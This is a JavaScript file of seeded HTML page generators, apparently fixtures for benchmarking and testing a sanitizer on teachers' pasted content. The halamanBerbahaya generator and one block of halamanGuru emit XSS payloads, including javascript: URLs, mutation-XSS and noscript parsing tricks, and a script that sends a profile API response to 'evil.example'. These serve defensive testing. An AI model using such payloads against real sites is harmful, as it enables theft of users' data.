// Deterministic 400 000-character pages of the kinds teachers' HTML comes in, for the sanitizer bench and
// for the tests that hold its output fixed. Each kind has its own seed, so a page never changes.

export const PANJANG = 400_000;

/**
 * The generators pick words by index, so adding, removing or reordering an entry changes the text
 * of every page. The Japanese entries count one per character in a page's length but take three
 * bytes each in UTF-8, so a page is larger in bytes than in characters.
 */
const KATA = ['belajar', 'kosakata', 'hiragana', 'katakana', 'latihan', 'percakapan', 'kerja', 'Jepang', 'tata',
  'bahasa', 'ujian', 'materi', 'siswa', 'kalimat', 'contoh', 'です', 'ます', '日本語', 'の', 'を'];

/**
 * The seed parameter itself is the generator's state, advanced by every draw and shared by the
 * three returned helpers. A page therefore depends on the exact order of calls: one extra draw
 * anywhere shifts everything after it.
 */
function pengacak(benih) {
  const acak = (n) => {
    // Math.imul keeps the low 32 bits of the product, which a plain multiplication would lose to
    // rounding, and the shift by zero makes the sum unsigned again. Seed 7 becomes 3429651764.
    benih = (Math.imul(benih, 1103515245) + 12345) >>> 0;
    // Drops the low eight bits, which repeat after short cycles in a generator of this kind, then
    // reduces to 0 through n - 1. From 3429651764 this leaves 13397077, and for 13 choices that
    // gives 5.
    return (benih >>> 8) % n;
  };
  const kalimat = (n) => Array.from({ length: n }, () => KATA[acak(KATA.length)]).join(' ');
  // Draws the count first, then calls fn that many times. The upper bound is min + lebih - 1, so
  // kali(2, 4, fn) joins two to five pieces.
  const kali = (min, lebih, fn) => Array.from({ length: min + acak(lebih) }, fn).join('');
  return { acak, kalimat, kali };
}

/** Blocks picked at random until the page is full, then one paragraph of filler to the exact length. */
function penuhi(blok, acak, panjang) {
  // The length limit only decides where to stop and never influences a draw, so a shorter page of
  // the same kind begins with the same blocks as a longer one.
  let html = '';
  for (;;) {
    const b = blok[acak(blok.length)]();
    // The eight characters held back are the seven of the closing paragraph's tags and at least
    // one letter. At 400 000, blocks may fill up to 399 992. The first block that does not fit is
    // dropped and ends the loop, even if a smaller one would still have fitted.
    if (html.length + b.length > panjang - 8) break;
    html += b;
  }
  // The 7 is the length of the two paragraph tags, which makes the total exactly panjang. A
  // panjang below 7 makes the repeat count negative, and repeat throws a RangeError.
  return `${html}<p>${'a'.repeat(panjang - html.length - 7)}</p>`;
}

/** A page as teachers paste them from word processors: styled spans, tables, lists, images, videos, stray markup. */
export function halamanGuru(panjang = PANJANG) {
  // The random source is created inside the call, so repeated calls return the same string and the
  // generators do not disturb one another.
  const { acak, kalimat } = pengacak(7);
  const inline = () => {
    // The words, 4 to 11 of them, are drawn before the wrapper is chosen; swapping the two steps
    // would change the page.
    const t = kalimat(4 + acak(8));
    // Draws 0 to 6: six wrappers, and plain text for the 6 that falls to the default.
    switch (acak(7)) {
      case 0: return `<b>${t}</b>`;
      case 1: return `<i>${t}</i>`;
      case 2: return `<span style="font-family:Arial;font-size:12pt;color:#1f3864" lang="IN">${t}</span>`;
      case 3: return `<a href="${acak(2) ? '/materi/' + acak(500) : 'https://sekolah.example/berkas/' + acak(99)}" target="_blank" class="tautan">${t}</a>`;
      case 4: return `<font face="Calibri" color="#333333">${t}</font>`;
      case 5: return `<u><strong>${t}</strong></u>`;
      default: return t;
    }
  };
  const paragraf = () => `<p class="MsoNormal" style="margin:0cm;line-height:150%">${Array.from({ length: 3 + acak(5) }, inline).join(' ')}<o:p></o:p></p>\n`;
  // An entry's share is its number of places in the list: paragraf holds 4 of 13. The last entry
  // also yields a paragraph three times out of four, so the script, style and handler fragment
  // comes up about once in 52 blocks.
  const blok = [
    paragraf, paragraf, paragraf, paragraf,
    () => {
      // Held in a variable so that the opening and closing tags share one draw, from h2 to h4.
      const h = `h${2 + acak(3)}`;
      return `<${h} style="color:#7a1f2b">${kalimat(3)}</${h}>\n`;
    },
    () => `<ul>${Array.from({ length: 3 + acak(4) }, () => `<li>${inline()}</li>`).join('')}</ul>\n`,
    () => `<ol start="${1 + acak(5)}" type="1">${Array.from({ length: 3 + acak(4) }, () => `<li><p>${inline()}</p></li>`).join('')}</ol>\n`,
    () => {
      // Three to seven rows of four cells. About one cell in nine spans two columns without
      // another being removed, so some rows are wider than the rest.
      const baris = Array.from({ length: 3 + acak(5) }, () => `<tr>${Array.from({ length: 4 }, () =>
        `<td width="${100 + acak(200)}" valign="top" style="border:solid windowtext 1pt;padding:0cm 5.4pt"${acak(9) ? '' : ' colspan="2"'}><p class="MsoNormal">${kalimat(3)}</p></td>`).join('')}</tr>`);
      return `<table class="MsoTableGrid" border="1" cellspacing="0" cellpadding="0" style="border-collapse:collapse"><tbody>${baris.join('')}</tbody></table>\n`;
    },
    () => `<p><img src="https://cdn.sekolah.example/gambar/${acak(999)}.png" alt="${kalimat(3)}" width="${200 + acak(400)}" height="${100 + acak(300)}" style="float:left" onclick="perbesar(this)"></p>\n`,
    () => `<blockquote><div><span>${kalimat(12)}</span></div></blockquote>\n`,
    () => `<iframe width="560" height="315" src="https://www.youtube.com/embed/dQw4w9WgXcQ" frameborder="0" allow="autoplay; encrypted-media" allowfullscreen></iframe>\n`,
    () => `<div class="catatan"><!-- catatan guru: ${kalimat(5)} --><pre><code>${kalimat(6)}</code></pre></div>\n`,
    () => (acak(4) ? paragraf() : `<script>hitung(${acak(9)})</script><style>.x{color:red}</style><img src=x onerror="alert(1)">\n`),
  ];
  return penuhi(blok, acak, panjang);
}

/** A word-processor paste: nearly every element carries classes, styles and language marks to drop. */
export function halamanTempelan(panjang = PANJANG) {
  const { acak, kalimat, kali } = pengacak(11);
  // A function rather than a constant, so each use draws its own font size (10 to 13 pt) and line
  // height (100 to 159%) and neighbouring style attributes usually differ.
  const gaya = () => `mso-bidi-font-family:Calibri;font-size:${10 + acak(4)}.0pt;line-height:${100 + acak(60)}%;mso-ansi-language:IN`;
  const span = () => `<span lang="IN" class="Mso${acak(2) ? 'Char' : 'Emphasis'}" style="${gaya()}">${kalimat(3 + acak(6))}</span>`;
  const paragraf = () =>
    `<p class="MsoNormal" align="justify" style="margin-bottom:0cm;text-align:justify;${gaya()}">${kali(2, 4, () => `${span()} `)}<o:p>&nbsp;</o:p></p>\n`;
  // Paragraphs hold three of the seven places. The others add conditional comments around list
  // numbers, named anchors in headings, nested tables and old font tags.
  const blok = [
    paragraf, paragraf, paragraf,
    () => `<p class="MsoListParagraphCxSpMiddle" style="margin-left:36pt;text-indent:-18pt;mso-list:l0 level1 lfo1"><!--[if !supportLists]--><span style="${gaya()}">${1 + acak(9)}.<span style="font:7.0pt &quot;Times New Roman&quot;">&nbsp;&nbsp; </span></span><!--[endif]-->${span()}</p>\n`,
    () => `<h2 class="MsoTitle" style="${gaya()}"><a name="_Toc${acak(99999)}"><span lang="IN" style="${gaya()}">${kalimat(4)}</span></a></h2>\n`,
    () => {
      // Passed to kali as it stands and run once per cell. Each row draws its own count of three
      // or four cells, so rows of one table can differ in width.
      const sel = () => `<td width="${80 + acak(200)}" valign="top" class="xl${60 + acak(9)}" style="width:${50 + acak(100)}pt;border:solid windowtext 1.0pt;padding:0cm 5.4pt"><p class="MsoNormal" style="${gaya()}">${span()}</p></td>`;
      return `<div class="WordSection1" align="center"><table class="MsoTableGrid" border="1" cellspacing="0" cellpadding="0" style="border-collapse:collapse;mso-yfti-tbllook:1184"><tbody>${kali(3, 4, () => `<tr style="mso-yfti-irow:${acak(9)};height:${acak(30)}pt">${kali(3, 2, sel)}</tr>`)}</tbody></table></div>\n`;
    },
    () => `<p class="MsoNormal"><b style="mso-bidi-font-weight:normal"><i><u><span style="${gaya()}">${kalimat(5)}</span></u></i></b><font face="Calibri" size="3">${kalimat(4)}</font></p>\n`,
  ];
  return penuhi(blok, acak, panjang);
}

/** Plain structured text: headings, paragraphs, lists and tables without attributes, all of it kept. */
export function halamanTerstruktur(panjang = PANJANG) {
  const { acak, kalimat, kali } = pengacak(13);
  // All four candidates are built before one is picked, so every call uses ten word draws and one
  // for the choice, whatever the result. Building only the chosen one would change the page.
  const inline = () => [`<b>${kalimat(2)}</b>`, `<em>${kalimat(2)}</em>`, `<code>${kalimat(1)}</code>`, kalimat(5)][acak(4)];
  // Nine kinds with equal chances. A table's header and each body row draw their cell counts
  // separately, three or four, so they need not match.
  const blok = [
    () => {
      const h = `h${1 + acak(4)}`;
      return `<${h}>${kalimat(4)}</${h}>\n`;
    },
    () => `<p>${kali(2, 4, () => `${inline()} `)}</p>\n`,
    () => `<p>${kalimat(20)}<br>${kalimat(10)}</p>\n`,
    () => `<ul>${kali(3, 5, () => `<li>${inline()}</li>`)}</ul>\n`,
    () => `<ol>${kali(3, 5, () => `<li>${kalimat(6)}<ul><li>${inline()}</li></ul></li>`)}</ol>\n`,
    () => `<table><thead><tr>${kali(3, 2, () => `<th>${kalimat(1)}</th>`)}</tr></thead><tbody>${kali(3, 5, () => `<tr>${kali(3, 2, () => `<td>${kalimat(2)}</td>`)}</tr>`)}</tbody></table>\n`,
    () => `<blockquote><p>${kalimat(12)}</p></blockquote>\n`,
    () => `<pre><code>${kalimat(8)}</code></pre><hr>\n`,
    () => `<dl><dt>${kalimat(1)}</dt><dd>${kalimat(6)}</dd></dl>\n`,
  ];
  return penuhi(blok, acak, panjang);
}

/** Links with titles and images with alt text and sizes on nearly every line. */
export function halamanTautanGambar(panjang = PANJANG) {
  const { acak, kalimat, kali } = pengacak(17);
  const tautan = () => {
    // As all five addresses are built before the pick, each call uses the same number of draws.
    // The encyclopedia address may end in a Japanese word, left without percent-encoding.
    const href = [`/materi/${acak(900)}`, `https://sekolah.example/berkas/${acak(999)}.pdf`, `mailto:guru${acak(40)}@sekolah.example`,
      `https://id.wikipedia.org/wiki/${kalimat(1)}`, `../tugas/${acak(300)}?tab=kumpul#bagian-${acak(9)}`][acak(5)];
    return `<a href="${href}" title="${kalimat(4)}">${kalimat(2 + acak(3))}</a>`;
  };
  const gambar = () =>
    `<img src="https://cdn.sekolah.example/gambar/${acak(9999)}.${acak(2) ? 'png' : 'jpg'}" alt="${kalimat(3)}" title="${kalimat(2)}" width="${100 + acak(500)}" height="${80 + acak(400)}">`;
  // Images appear alone, in a figure and inside a link, and one block uses an embedded data
  // address instead of a remote one.
  const blok = [
    () => `<p>${kali(3, 4, () => `${kalimat(3)} ${tautan()} `)}</p>\n`,
    () => `<ul>${kali(3, 5, () => `<li>${tautan()}</li>`)}</ul>\n`,
    () => `<p>${gambar()}${gambar()}</p>\n`,
    () => `<figure>${gambar()}<figcaption>${kalimat(5)} ${tautan()}</figcaption></figure>\n`,
    () => `<p><a href="https://sekolah.example/galeri/${acak(99)}" title="${kalimat(2)}">${gambar()}</a></p>\n`,
    () => `<p><img src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9Q${acak(9)}DwAFgwJ/lK3Q6wAAAABJRU5ErkJggg==" alt="${kalimat(1)}" width="16" height="16"> ${kalimat(4)}</p>\n`,
  ];
  return penuhi(blok, acak, panjang);
}

/** Hostile markup on every line: handlers, scripts, styles, frames, forms and script addresses to drop. */
export function halamanBerbahaya(panjang = PANJANG) {
  const { acak, kalimat } = pengacak(19);
  // All blocks but the frame and object one also carry ordinary words, so there is text to keep
  // beside what is dropped. Some rely on parsing rules: browsers ignore letter case and leading
  // spaces in a script address, and with scripting on, a noscript element ends at the closing tag
  // inside the title attribute, which turns the image after it into a real element.
  const blok = [
    () => `<p onclick="curi(${acak(99)})" onmouseover="alert(1)">${kalimat(6)}</p>\n`,
    () => `<div onload="x()"><span onfocus="y()" tabindex="0">${kalimat(5)}</span></div>\n`,
    () => `<script>fetch('/api/v2/profil').then(r=>r.text()).then(t=>new Image().src='//evil.example/?'+t)</script><p>${kalimat(4)}</p>\n`,
    () => `<a href="javascript:alert(${acak(9)})" title="${kalimat(2)}">${kalimat(3)}</a> <a href=" JaVaScRiPt:void(0)">${kalimat(2)}</a>\n`,
    () => `<img src=x onerror="alert(${acak(9)})"><img src="http://evil.example/${acak(99)}.gif" alt="${kalimat(1)}">\n`,
    () => `<svg onload="alert(1)"><script>alert(2)</script><circle r="${acak(9)}"/></svg><p>${kalimat(3)}</p>\n`,
    () => `<iframe src="https://evil.example/${acak(99)}" srcdoc="<script>alert(1)</script>"></iframe><object data="x.swf"><embed src="y.swf"></object>\n`,
    () => `<style>body{background:url(javascript:alert(1))}</style><form action="https://evil.example/"><input name="p" value="${kalimat(1)}"><button formaction="javascript:alert(1)">${kalimat(1)}</button></form>\n`,
    () => `<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math><p>${kalimat(3)}</p>\n`,
    () => `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">${kalimat(2)}</a><noscript><p title="</noscript><img src=x onerror=alert(1)>">${kalimat(1)}</p></noscript>\n`,
  ];
  return penuhi(blok, acak, panjang);
}

/** Ordinary teacher content with many kept elements and attributes: tables, lists, links with titles, styled spans, images. */
export function halamanBiasa(panjang = PANJANG) {
  const { acak, kalimat, kali } = pengacak(23);
  const inline = () => {
    const t = kalimat(2 + acak(5));
    switch (acak(7)) {
      case 0: return `<a href="/materi/${acak(500)}" title="${kalimat(3)}">${t}</a>`;
      // Padding keeps the colour at six digits: a draw of 255 gives 0000ff, where the bare hex
      // would be only ff.
      case 1: return `<span style="color:#${acak(0xffffff).toString(16).padStart(6, '0')}">${t}</span>`;
      case 2: return `<strong>${t}</strong>`;
      case 3: return `<a href="https://sekolah.example/berkas/${acak(99)}" title="${kalimat(2)}">${t}</a>`;
      case 4: return `<img src="https://cdn.sekolah.example/ikon/${acak(99)}.png" alt="${kalimat(1)}" width="24" height="24"> ${t}`;
      case 5: return `<mark>${t}</mark>`;
      default: return t;
    }
  };
  // About one cell in five gets a colspan of 1 to 3 and one in seven a rowspan of 1 or 2, drawn
  // independently, so a cell may carry both and a span of 1 has no visible effect.
  const blok = [
    () => `<p>${kali(3, 4, () => `${inline()} `)}</p>\n`,
    () => `<h3>${kalimat(3)}</h3>\n`,
    () => `<ul>${kali(3, 4, () => `<li>${inline()}</li>`)}</ul>\n`,
    () => `<ol start="${1 + acak(9)}">${kali(3, 4, () => `<li>${inline()}</li>`)}</ol>\n`,
    () => `<table><tbody>${kali(3, 4, () => `<tr>${kali(3, 2, () => `<td${acak(5) ? '' : ` colspan="${1 + acak(3)}"`}${acak(7) ? '' : ` rowspan="${1 + acak(2)}"`}>${inline()}</td>`)}</tr>`)}</tbody></table>\n`,
    () => `<p><img src="https://cdn.sekolah.example/gambar/${acak(999)}.png" alt="${kalimat(3)}" width="${200 + acak(400)}" height="${100 + acak(300)}"></p>\n`,
  ];
  return penuhi(blok, acak, panjang);
}

/** The kinds of page the bench measures, by name. */
export const JENIS_HALAMAN = {
  guru: halamanGuru,
  tempelan: halamanTempelan,
  terstruktur: halamanTerstruktur,
  'tautan-gambar': halamanTautanGambar,
  berbahaya: halamanBerbahaya,
  biasa: halamanBiasa,
};
